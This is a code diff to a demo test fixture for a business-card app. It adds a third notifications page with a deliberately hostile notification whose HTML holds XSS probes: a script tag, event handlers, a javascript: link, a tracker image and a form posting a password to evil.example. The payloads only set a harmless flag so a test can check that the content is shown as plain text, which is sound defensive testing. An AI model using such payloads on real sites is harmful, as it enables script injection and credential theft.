@@ -3,7 +3,7 @@
 // Demo logins (every password is DEMO_PASSWORD, "zelvio-demo"):
 //   camille.dupre   business card of "Société Générale d'Études", linked to amelie.lefevre;
 //                   own contacts with photos (and 20 generated ones, so the directory
-//                   scrolls), company contacts, two pages of notifications
+//                   scrolls), company contacts, three pages of notifications
 //   amelie.lefevre  solo card (the account linked to camille.dupre)
 //   etienne.moreau  solo card, linked to nobody, without colours or photo (for linking tests)
 //   helene.garcon, francois.noel  business colleagues of camille.dupre (her company contacts),
@@ -173,6 +173,31 @@ function notification(
     date,
   };
 }
+
+/**
+ * A notification whose content tries what hostile HTML can: a script, event attributes, a
+ * javascript: link, a remote image, a style and a form. Each sets `window.__notificationXss`
+ * when it runs; the app must show the text only.
+ */
+export const HOSTILE_NOTIFICATION: JsonMap = {
+  id: 16,
+  type: 'message',
+  level: 'warning',
+  icon: 'bell',
+  title: 'Offre spéciale',
+  description: 'Une offre à ne pas manquer.',
+  content:
+    '<p onmouseover="window.__notificationXss = 1">Profitez de notre <b>offre spéciale</b>.</p>' +
+    '<script>window.__notificationXss = 1</script>' +
+    '<img src="https://tracker.example/pixel.gif" onerror="window.__notificationXss = 1">' +
+    '<p><a href="javascript:window.__notificationXss = 1">Cliquez ici</a></p>' +
+    '<style>p { display: none }</style>' +
+    '<form action="https://evil.example/steal"><input name="password"></form>' +
+    '<p><a href="https://www.site.example/offre">Voir l\'offre</a></p>',
+  link: null,
+  status: 0,
+  date: '2025-02-10 10:00:00',
+};
 
 /** A contact record as the server keeps it: every field present, null or empty when unknown. */
 export function contactRecord(fields: JsonMap): JsonMap {
@@ -356,6 +381,7 @@ export function demoFixture(): CardFixture {
           '2025-02-28 19:00:00',
         ),
       ],
+      [HOSTILE_NOTIFICATION],
     ],
     stats: { overall: 1542, channels: { qr: 9, nfc: 4, url: 6, myshare: 3 } },
   };
